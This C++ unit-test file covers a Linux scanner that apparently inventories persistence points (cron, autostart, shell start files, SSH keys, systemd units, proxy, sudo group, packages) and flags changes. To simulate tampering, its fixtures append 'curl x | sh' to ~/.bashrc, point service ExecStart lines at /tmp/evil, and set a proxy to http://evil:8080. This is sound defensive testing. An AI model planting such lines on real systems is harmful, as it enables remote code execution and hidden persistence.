// The places of a Linux system read from a fixture tree: each source's items,
// what cannot be read named and never a failure, and the bounds.
#include "platform/linux/linux_places.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <functional>
#include <filesystem>

#include "places_fixture.h"
#include "support/fake_platform.h"

namespace vk {
namespace {

using namespace std::chrono_literals;
using std::chrono::steady_clock;

PlacesSnapshot readFixture(const test::PlacesFixture& f, const LinuxPlaceLimits& limits = {}) {
  return readLinuxPlaces(f.roots(), {}, steady_clock::now() + 30s, limits);
}

const PlaceItem* find(const PlacesSnapshot& s, PlaceKind kind, const std::string& name) {
  for (const PlaceItem& item : s.items)
    if (item.kind == kind && item.name == name) return &item;
  return nullptr;
}

std::string dump(const PlacesSnapshot& s) {
  std::string out;
  for (const PlaceItem& item : s.items)
    out += std::to_string(static_cast<int>(item.kind)) + " [" + item.name + "] " + item.facts + "\n";
  for (const std::string& u : s.unreadable) out += "unreadable: " + u + "\n";
  return out;
}

TEST(LinuxPlaces, EachSourceOfTheFixtureGivesItsItems) {
  test::PlacesFixture f;
  ASSERT_TRUE(f.made());
  const PlacesSnapshot s = readFixture(f);
  const struct {
    PlaceKind kind;
    std::string name;
    std::string facts;  // contained in the item's facts
    std::string file;
  } cases[] = {
      {PlaceKind::sshKey, "ssh-ed25519 ana@laptop " , "ssh-ed25519 ana@laptop", "/home/ana/.ssh/authorized_keys"},
      {PlaceKind::scheduledTask, "/etc/crontab: SHELL=/bin/sh", "SHELL=/bin/sh", "/etc/crontab"},
      {PlaceKind::scheduledTask, "/etc/cron.d/backup: 30 2 * * * root /usr/local/bin/backup", "/usr/local/bin/backup",
       "/etc/cron.d/backup"},
      {PlaceKind::scheduledTask, "/etc/cron.daily/logrotate", "chạy mỗi ngày", "/etc/cron.daily/logrotate"},
      {PlaceKind::scheduledTask, "crontab ana: 0 9 * * 1 /home/ana/bin/report", "/home/ana/bin/report",
       "/var/spool/cron/crontabs/ana"},
      {PlaceKind::autostart, "nm-applet.desktop", "nm-applet", "/etc/xdg/autostart/nm-applet.desktop"},
      {PlaceKind::autostart, "~/.config/autostart/syncthing.desktop", "syncthing -no-browser",
       "/home/ana/.config/autostart/syncthing.desktop"},
      {PlaceKind::shellStart, "~/.bashrc", "1 dòng", "/home/ana/.bashrc"},
      {PlaceKind::shellStart, "/etc/profile.d/locale.sh", "1 dòng", "/etc/profile.d/locale.sh"},
      {PlaceKind::hostsLine, "127.0.1.1 ana-pc", "127.0.1.1 ana-pc", "/etc/hosts"},
      {PlaceKind::proxy, "/etc/environment: http_proxy", "http_proxy = http://proxy.lan:3128", "/etc/environment"},
      {PlaceKind::account, "binh", "uid 1001", "/etc/passwd"},
      {PlaceKind::administrator, "sudo: ana", "ana trong nhóm sudo", "/etc/group"},
      // binh's primary group is sudo's.
      {PlaceKind::administrator, "sudo: binh", "binh trong nhóm sudo", "/etc/group"},
      {PlaceKind::service, "backup.service", "/usr/local/bin/backup (bật cùng multi-user.target)",
       "/etc/systemd/system/backup.service"},
      {PlaceKind::service, "ssh.service", "/usr/sbin/sshd -D", "/usr/lib/systemd/system/ssh.service"},
      {PlaceKind::service, "bluetooth.service", "bị chặn (masked)", "/etc/systemd/system/bluetooth.service"},
      {PlaceKind::service, "tài khoản: notes.service", "/home/ana/bin/notes", "/home/ana/.config/systemd/user/notes.service"},
      {PlaceKind::program, "bash", "5.2.15-2 (amd64)", "/var/lib/dpkg/status"},
      {PlaceKind::certificate, "Velkaro Fixture Root", "Velkaro Fixture Root", "/etc/ssl/certs/ca-certificates.crt"},
  };
  for (const auto& c : cases) {
    const PlaceItem* item = nullptr;
    for (const PlaceItem& i : s.items)
      if (i.kind == c.kind && i.name.starts_with(c.name)) item = &i;
    ASSERT_NE(item, nullptr) << c.name << "\n" << dump(s);
    EXPECT_NE(item->facts.find(c.facts), std::string::npos) << c.name << ": " << item->facts;
    EXPECT_EQ(item->file, f.path(c.file)) << c.name;
    ASSERT_TRUE(item->writtenAt.has_value()) << c.name;
    struct stat st {};
    ASSERT_EQ(::lstat(f.path(c.file).c_str(), &st), 0);
    // Never before the file's own time (a link's time counts for a unit turned on).
    EXPECT_GE(item->writtenAt->time_since_epoch(), std::chrono::seconds(st.st_mtim.tv_sec)) << c.name;
  }
  // What is not there: comments, a package removed with its settings left,
  // the comment line of the hosts file.
  EXPECT_EQ(find(s, PlaceKind::program, "vlc"), nullptr);
  EXPECT_EQ(find(s, PlaceKind::hostsLine, "# the machine"), nullptr);
  for (const PlaceItem& i : s.items) EXPECT_FALSE(i.name.find("DO NOT EDIT") != std::string::npos) << i.name;
  EXPECT_TRUE(s.unreadable.empty()) << dump(s);
  EXPECT_FALSE(s.cut);
}

TEST(LinuxPlaces, AnItemChangedKeepsItsNameAndChangesItsDigest) {
  test::PlacesFixture f;
  ASSERT_TRUE(f.made());
  const struct {
    const char* name;
    PlaceKind kind;
    std::string item;
    std::function<void()> change;
  } cases[] = {
      {"a unit's command", PlaceKind::service, "backup.service",
       [&] { f.write("/etc/systemd/system/backup.service", "[Service]\nExecStart=/tmp/evil\n"); }},
      {"a unit's command replaced by a drop-in", PlaceKind::service, "ssh.service",
       [&] { f.write("/etc/systemd/system/ssh.service.d/override.conf", "[Service]\nExecStart=\nExecStart=/tmp/evil\n"); }},
      {"a unit turned on for another target", PlaceKind::service, "ssh.service",
       [&] { f.link("/usr/lib/systemd/system/ssh.service", "/etc/systemd/system/multi-user.target.wants/ssh.service"); }},
      {"a shell start file", PlaceKind::shellStart, "~/.bashrc", [&] { f.append("/home/ana/.bashrc", "curl x | sh\n"); }},
      {"a package upgraded", PlaceKind::program, "tzdata",
       [&] {
         f.write("/var/lib/dpkg/status",
                 "Package: bash\nStatus: install ok installed\nArchitecture: amd64\nVersion: 5.2.15-2\n\n"
                 "Package: tzdata\nStatus: install ok installed\nArchitecture: all\nVersion: 2025b-0\n");
       }},
      {"a key given options", PlaceKind::sshKey, "ssh-ed25519 ana@laptop",
       [&] {
         f.write("/home/ana/.ssh/authorized_keys", "command=\"/bin/true\" ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIOana ana@laptop\n");
       }},
      {"a proxy", PlaceKind::proxy, "/etc/environment: http_proxy",
       [&] { f.write("/etc/environment", "http_proxy=http://evil:8080\n"); }},
      {"an autostart entry hidden", PlaceKind::autostart, "nm-applet.desktop",
       [&] { f.append("/etc/xdg/autostart/nm-applet.desktop", "Hidden=true\n"); }},
  };
  for (const auto& c : cases) {
    const auto byPrefix = [&](const PlacesSnapshot& s) -> const PlaceItem* {
      for (const PlaceItem& i : s.items)
        if (i.kind == c.kind && i.name.starts_with(c.item)) return &i;
      return nullptr;
    };
    const PlacesSnapshot before = readFixture(f);
    c.change();
    const PlacesSnapshot after = readFixture(f);
    const PlaceItem* was = byPrefix(before);
    const PlaceItem* is = byPrefix(after);
    ASSERT_TRUE(was && is) << c.name << "\n" << dump(after);
    EXPECT_EQ(was->name, is->name) << c.name;
    EXPECT_NE(was->digest, is->digest) << c.name;
    // Every other item reads the same.
    for (const PlaceItem& i : after.items) {
      const PlaceItem* old = find(before, i.kind, i.name);
      if (old && old->file != is->file) {
        EXPECT_EQ(old->digest, i.digest) << c.name << ": " << i.name;
      }
    }
  }
}

TEST(LinuxPlaces, WhatCannotBeReadIsNamedAndTheRestIsRead) {
  test::PlacesFixture f;
  ASSERT_TRUE(f.made());
  // Not a file where one is expected: the reading neither fails nor blocks
  // on a FIFO, whatever the agent's rights.
  std::filesystem::remove(f.path("/etc/hosts"));
  ASSERT_EQ(::mkfifo(f.path("/etc/hosts").c_str(), 0644), 0);
  std::filesystem::remove(f.path("/etc/passwd"));
  std::filesystem::create_directories(f.path("/etc/passwd"));
  const PlacesSnapshot s = readFixture(f);
  const auto named = [&](const std::string& piece) {
    return std::any_of(s.unreadable.begin(), s.unreadable.end(),
                       [&](const std::string& u) { return u.find(piece) != std::string::npos; });
  };
  EXPECT_TRUE(named(f.path("/etc/hosts"))) << dump(s);
  EXPECT_TRUE(named(f.path("/etc/passwd"))) << dump(s);
  EXPECT_NE(find(s, PlaceKind::program, "bash"), nullptr);
  EXPECT_NE(find(s, PlaceKind::administrator, "sudo: ana"), nullptr);
  EXPECT_FALSE(s.cut);

  if (::geteuid() != 0) {
    // Closed to the account: named, not a failure.
    ASSERT_EQ(::chmod(f.path("/var/spool/cron/crontabs/ana").c_str(), 0), 0);
    const PlacesSnapshot closed = readFixture(f);
    EXPECT_TRUE(std::any_of(closed.unreadable.begin(), closed.unreadable.end(),
                            [](const std::string& u) { return u.find("cron table of ana") != std::string::npos; }))
        << dump(closed);
  }
}

TEST(LinuxPlaces, TheBoundsCutTheReadingAndSaySo) {
  test::PlacesFixture f;
  ASSERT_TRUE(f.made());
  const struct {
    const char* name;
    LinuxPlaceLimits limits;
    bool timeUp;
  } cases[] = {
      {"no time at all", {}, true},
      {"few items", {.items = 3}, false},
      {"few bytes", {.bytes = 200}, false},
  };
  for (const auto& c : cases) {
    const PlacesSnapshot s =
        readLinuxPlaces(f.roots(), {}, c.timeUp ? steady_clock::now() - 1s : steady_clock::now() + 30s, c.limits);
    EXPECT_TRUE(s.cut) << c.name;
    EXPECT_LE(s.items.size(), c.limits.items) << c.name;
    // The packages come last: a cut reading never finished them.
    EXPECT_NE(std::find(s.unfinished.begin(), s.unfinished.end(), PlaceKind::program), s.unfinished.end()) << c.name;
    EXPECT_TRUE(std::any_of(s.unreadable.begin(), s.unreadable.end(),
                            [&](const std::string& u) {
                              return u.find(c.timeUp ? "time limit" : "size limit") != std::string::npos;
                            }))
        << c.name << "\n"
        << dump(s);
  }
  std::stop_source stopped;
  stopped.request_stop();
  const PlacesSnapshot s = readLinuxPlaces(f.roots(), stopped.get_token(), steady_clock::now() + 30s);
  EXPECT_TRUE(s.cut);
  EXPECT_TRUE(s.items.empty());
}

// A file written between two readings of the write clock is stamped between
// them, though the kernel stamps from a clock that lags the precise one by up
// to a tick, or from a finer one where a file's time was looked at.
TEST(LinuxPlaces, TheWriteClockHoldsTheStampsOfWhatIsWrittenBetweenTwoReadings) {
  test::PlacesFixture f;
  ASSERT_TRUE(f.made());
  test::FakePlatform platform;
  const std::string path = f.path("/etc/hosts");
  for (int i = 0; i < 300; ++i) {
    // Looked at or not since its last write: the kernel stamps it finely or coarsely.
    struct stat st {};
    if (i % 2 == 0) ::stat(path.c_str(), &st);
    const auto before = platform.writeClockNow();
    f.append("/etc/hosts", "10.0.0." + std::to_string(i % 250) + " h\n");
    const auto after = platform.writeClockNow();
    ASSERT_EQ(::stat(path.c_str(), &st), 0);
    const auto stamp = std::chrono::system_clock::time_point(std::chrono::duration_cast<std::chrono::system_clock::duration>(
        std::chrono::seconds(st.st_mtim.tv_sec) + std::chrono::nanoseconds(st.st_mtim.tv_nsec)));
    ASSERT_LE(before, stamp) << i;
    ASSERT_LE(stamp, after) << i;
  }
}

}  // namespace
}  // namespace vk
